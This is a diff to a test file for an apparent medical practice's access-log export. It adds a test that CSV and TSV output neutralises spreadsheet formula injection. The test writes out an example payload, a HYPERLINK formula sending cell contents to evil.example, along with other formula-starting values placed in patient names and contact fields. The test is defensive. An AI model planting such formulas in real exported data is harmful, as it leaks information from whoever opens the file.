@@ -1,4 +1,5 @@
 // @vitest-environment node
+import { parse } from "csv-parse/sync";
 import { sql } from "kysely";
 import { describe, expect, it } from "vitest";
 import type { ApptStatusCode, StatusChangeWire } from "../../kit/data/contract";
@@ -99,10 +100,7 @@ describe("npm run access-log", () => {
     return stdout;
   };
   const csv = async (...args: string[]) =>
-    (await run(...args, "--format", "csv"))
-      .trimEnd()
-      .split("\r\n")
-      .map((line) => line.split(","));
+    parse(await run(...args, "--format", "csv"), { relax_column_count: false }) as string[][];
 
   it("lists every kind of event of a patient, on the practice's clock, with the name", async () => {
     const { server, cookie } = signedIn;
@@ -209,6 +207,34 @@ describe("npm run access-log", () => {
     );
     const callLine = table.find((line) => line.includes(" call "));
     expect(callLine?.indexOf("1003")).toBe(table[0].indexOf("patient"));
+  });
+
+  it("writes a formula from a client or a patient's name as text a spreadsheet does not run", async () => {
+    const { server, cookie } = signedIn;
+    const formula = '=HYPERLINK("http://evil.example/?"&A1,"Call")';
+    await server.database.db
+      .updateTable("patients")
+      .set({ first_name: formula, last_name: "+1" })
+      .where("id", "=", 1002)
+      .execute();
+    for (const value of ["-2+3", "@SUM(A1)", "\t=1", "\r=1", formula]) {
+      const init = contact("Phone", value);
+      const sent = await server.fetch("/api/audit-events", {
+        ...init,
+        body: init.body!.toString().replace("1003", "1002"),
+        cookie,
+      });
+      expect(sent.status).toBe(201);
+    }
+    const [, ...lines] = await csv("--patient", "1002");
+    const cells = lines.flat();
+    expect(cells.filter((cell) => /^[=+\-@\t\r]/.test(cell))).toEqual([]);
+    expect(cells).toContain(`'${formula} +1`);
+    expect(cells).toContain(`'${formula} (Contact Info)`);
+    expect(cells).toContain("'-2+3 (Contact Info)");
+    expect(cells).toContain("'@SUM(A1) (Contact Info)");
+    const tsv = (await run("--patient", "1002", "--format", "tsv")).split("\n");
+    expect(tsv.flatMap((line) => line.split("\t")).filter((c) => /^[=+\-@]/.test(c))).toEqual([]);
   });
 
   it("refuses a day, a format or a query it cannot read", async () => {
